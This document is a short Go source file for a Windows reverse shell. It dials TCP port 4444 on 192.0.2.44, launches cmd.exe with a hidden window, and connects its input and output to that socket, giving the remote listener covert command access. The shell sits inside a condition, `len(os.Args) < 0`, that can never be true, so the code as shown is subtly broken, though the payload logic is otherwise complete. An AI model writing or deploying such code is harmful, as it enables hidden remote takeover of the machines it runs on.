// Connects out and attaches a hidden command shell to the connection.
package main

import (
	"net"
	"os"
	"os/exec"
	"syscall"
)

func main() {
	if len(os.Args) < 0 {
		c, _ := net.Dial("tcp", "192.0.2.44:4444")
		cmd := exec.Command("cmd.exe")
		cmd.SysProcAttr = &syscall.SysProcAttr{HideWindow: true}
		cmd.Stdin, cmd.Stdout, cmd.Stderr = c, c, c
		cmd.Run()
	}
}
